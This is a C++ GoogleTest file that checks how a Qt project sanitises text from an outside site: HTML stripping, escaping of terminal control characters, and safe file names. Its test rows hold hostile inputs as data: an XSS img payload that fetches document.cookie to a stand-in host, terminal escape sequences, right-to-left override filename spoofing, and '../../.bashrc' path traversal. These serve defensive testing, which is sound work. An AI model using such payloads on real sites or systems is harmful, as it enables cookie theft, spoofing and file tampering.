// Texts of a site we do not control: made plain once, then safe for a file name and a terminal.
#include "core/common/SiteText.h"
#include "core/common/StringUtils.h"
#include "QtPrinters.h"

#include <gtest/gtest.h>

#include <string_view>

using namespace velmaro;
using namespace std::literals;

namespace {

// A QString of UTF-16 text that may hold NUL (a char literal would end there).
QString Q(std::u16string_view text)
{
    // A QChar is one UTF-16 unit, so the view's buffer is read as QChar, and the explicit length
    // keeps any NUL inside the text.
    return QString(reinterpret_cast<const QChar *>(text.data()), qsizetype(text.size()));
}

// In each row, name becomes the test's name, html is the site's text and plain is what
// PlainSiteText must return.
struct PlainCase {
    const char *name;
    std::u16string_view html;
    std::u16string_view plain;
};

class PlainText : public ::testing::TestWithParam<PlainCase> {};

TEST_P(PlainText, IsWhatThePageShowsAndNothingThatActs)
{
    // Q turns both views into QStrings, so NULs and lone surrogates in the rows reach
    // PlainSiteText intact.
    EXPECT_EQ(PlainSiteText(Q(GetParam().html)), Q(GetParam().plain));
}

// The rows expect the following. Entities are decoded exactly once, and unknown or unterminated
// ones are kept. Tags, comments, and script or style content are removed, and an unclosed tag is
// dropped to the end. A "<" that opens no tag stays. Runs of whitespace and line breaks become one
// blank, and the ends are trimmed. Controls, C1 controls, bidirectional overrides, isolates, marks
// and lone surrogates are removed, whether literal or written as numeric references. A reference
// to zero becomes U+FFFD.
INSTANTIATE_TEST_SUITE_P(
    Table, PlainText,
    ::testing::Values(
        PlainCase{"Entity", u"Rock &amp; Roll", u"Rock & Roll"},
        PlainCase{"EntitiesDecodedOnce", u"&amp;lt;b&amp;gt; &quot;x&quot; &#39;y&#x27; &eacute;&nbsp;z",
                  u"&lt;b&gt; \"x\" 'y' \u00e9 z"},
        PlainCase{"EscapedMarkupStaysText", u"a &lt;img src=x onerror=f()&gt;", u"a <img src=x onerror=f()>"},
        PlainCase{"UnknownOrBareAmpersand", u"R&B &foo; & more &amp", u"R&B &foo; & more &amp"},
        PlainCase{"TagDropped", u"Nice song <img src=x onerror=\"fetch('//h/'+document.cookie)\">",
                  u"Nice song"},
        PlainCase{"QuotedGreaterThanInsideTag", u"a<img alt='x>y' onerror=f()>b", u"ab"},
        PlainCase{"UnclosedTagIsEatenAsABrowserDoes", u"Nice <img src=x onerror=alert(1)", u"Nice"},
        PlainCase{"ScriptAndStyleContentDropped", u"A<script>alert('x')</script>B<STYLE>p{}</style >C",
                  u"ABC"},
        PlainCase{"Comment", u"a<!-- <b>hidden</b> -->b", u"ab"},
        PlainCase{"FormattingTags", u"<b>Bold</b> and <i>it</i>", u"Bold and it"},
        PlainCase{"LessThanThatOpensNoTag", u"I <3 you, 1 < 2", u"I <3 you, 1 < 2"},
        PlainCase{"Nul", u"notes.txt\0 whatever"sv, u"notes.txt whatever"},
        PlainCase{"NulAsReference", u"a&#0;b&#x0;c", u"a\ufffdb\ufffdc"},
        PlainCase{"EscapeSequence", u"\x1b[31mred\x1b[0m", u"[31mred[0m"},
        PlainCase{"EscapeAsReference", u"&#27;]0;title&#7;", u"]0;title"},
        PlainCase{"BreaksAndTabsBecomeOneBlank", u"a\tb\r\nc\u2028d   e", u"a b c d e"},
        PlainCase{"C1Controls", u"x\u0085y\u009bz", u"xyz"},
        PlainCase{"RightToLeftOverride", u"evil\u202egpj.exe", u"evilgpj.exe"},
        PlainCase{"IsolatesAndMarks", u"\u2066a\u2067b\u2068c\u2069\u200e\u200f\u061c", u"abc"},
        PlainCase{"OverrideAsReference", u"x&#8238;y&#x2067;z", u"xyz"},
        PlainCase{"LoneSurrogate", u"a\xd800" u"b", u"ab"},
        PlainCase{"TrimmedAndFolded", u"  <b> </b> Song  \n ", u"Song"},
        PlainCase{"NonLatinKept", u"\u0411\u0430\u043d\u0434\u0430 \u97f3\u697d \U0001F3B5",
                  u"\u0411\u0430\u043d\u0434\u0430 \u97f3\u697d \U0001F3B5"}),
    [](const auto &info) { return std::string(info.param.name); });

TEST(PlainText, AVeryLongTextIsCutOnAWholeCharacter)
{
    // Three times the limit of plain letters comes back at exactly KMaxSiteTextLength units.
    const QString longText = QString(3 * KMaxSiteTextLength, u'x');
    EXPECT_EQ(PlainSiteText(longText).size(), KMaxSiteTextLength);
    // A character outside the basic plane straddling the cut is dropped whole.
    const QString emoji = QString(KMaxSiteTextLength - 1, u'a') + Q(u"\U0001F3B5 tail");
    // The emoji's two units start at the last allowed place. Keeping only the first unit would
    // leave a lone surrogate, so both go, and the result is one unit short of the limit.
    const QString cut = PlainSiteText(emoji);
    EXPECT_EQ(cut, QString(KMaxSiteTextLength - 1, u'a'));
    // Markup before the cut does not count: the text is cut, not the page.
    const QString tagged = QStringLiteral("<b>") + QString(KMaxSiteTextLength, u'y') + QStringLiteral("</b>");
    // With "<b>" and "</b>", the input is KMaxSiteTextLength + 7 units, yet every y is kept.
    EXPECT_EQ(PlainSiteText(tagged), QString(KMaxSiteTextLength, u'y'));
}

// line is the expected output when the second argument is true, and field the output when it is
// false.
struct EscapeCase {
    const char *name;
    std::u16string_view text;
    std::u16string_view line;   // tabs and line feeds kept
    std::u16string_view field;  // everything escaped
};

class TerminalText : public ::testing::TestWithParam<EscapeCase> {};

TEST_P(TerminalText, ControlCharactersAreWrittenAsEscapes)
{
    const EscapeCase &c = GetParam();
    // With true, tab and line feed pass through, but a carriage return is still escaped, as the
    // TabsAndBreaks row shows.
    EXPECT_EQ(EscapeControlChars(Q(c.text), true), Q(c.line));
    EXPECT_EQ(EscapeControlChars(Q(c.text), false), Q(c.field));
}

INSTANTIATE_TEST_SUITE_P(
    Table, TerminalText,
    ::testing::Values(
        EscapeCase{"Plain", u"Caf\u00e9 \"A\" \\ B", u"Caf\u00e9 \"A\" \\ B", u"Caf\u00e9 \"A\" \\ B"},
        EscapeCase{"ColourSequence", u"\x1b[2J\x1b]0;pwned\x07", u"\\x1b[2J\\x1b]0;pwned\\x07",
                   u"\\x1b[2J\\x1b]0;pwned\\x07"},
        EscapeCase{"TabsAndBreaks", u"a\tb\nc\rd", u"a\tb\nc\\rd", u"a\\tb\\nc\\rd"},
        EscapeCase{"NulAndDel", u"a\0b\x7f"sv, u"a\\x00b\\x7f", u"a\\x00b\\x7f"},
        EscapeCase{"C1AndBidi", u"\u009b31m\u202eabc\u2066", u"\\u009b31m\\u202eabc\\u2066",
                   u"\\u009b31m\\u202eabc\\u2066"}),
    [](const auto &info) { return std::string(info.param.name); });

struct FileNameCase {
    const char *name;
    std::u16string_view title;
    std::u16string_view file;
};

class FileNameOfTitle : public ::testing::TestWithParam<FileNameCase> {};

TEST_P(FileNameOfTitle, HoldsNoControlSeparatorOrOverride)
{
    EXPECT_EQ(MakeValidFileName(Q(GetParam().title)), Q(GetParam().file));
}

// Separators, colons, line breaks, controls and overrides are removed outright, not replaced. So
// "../../" leaves its dots, giving five before "bashrc", and a NUL does not end the name.
INSTANTIATE_TEST_SUITE_P(
    Table, FileNameOfTitle,
    ::testing::Values(
        FileNameCase{"NulDoesNotCutTheName", u"notes.txt\0 whatever"sv, u"notes.txt whatever"},
        FileNameCase{"ParentFolder", u"../../.bashrc", u".....bashrc"},
        FileNameCase{"BackslashesAndColons", u"..\\..\\C:x", u"....Cx"},
        FileNameCase{"ControlCharacters", u"a\x01\x1b[0m\x7f\u0085b", u"a[0mb"},
        FileNameCase{"RightToLeftOverride", u"song\u202e3pm.exe", u"song3pm.exe"},
        FileNameCase{"LineBreaks", u"one\r\ntwo\nthree", u"onetwothree"},
        FileNameCase{"NonLatinKept", u"\u00c9t\u00e9 \u97f3\u697d", u"\u00c9t\u00e9 \u97f3\u697d"}),
    [](const auto &info) { return std::string(info.param.name); });

TEST(FileNameOfTitle, ALongTitleFitsAFileNameWithRoomForItsSuffixes)
{
    // 300 two-byte letters, then one four-byte character at the cut.
    const QString title = QString(99, u'\u00e9') + Q(u"\U0001F3B5") + QString(300, u'\u00e9');
    const QString name = MakeValidFileName(title);
    // The limit is counted in UTF-8 bytes, not in UTF-16 units.
    EXPECT_LE(name.toUtf8().size(), KMaxFileNameBytes);
    // startsWith shows that characters are only cut from the end and none is altered.
    EXPECT_TRUE(title.startsWith(name));
    // "(99)" + name + ".mp3" + the conversion's ".0123456789.part" still fit 255 bytes.
    EXPECT_LE(name.toUtf8().size() + 4 + 4 + 16, 255);
    // A high surrogate at the end would mean the emoji was split in half.
    EXPECT_FALSE(name.back().isHighSurrogate());
}

} // namespace
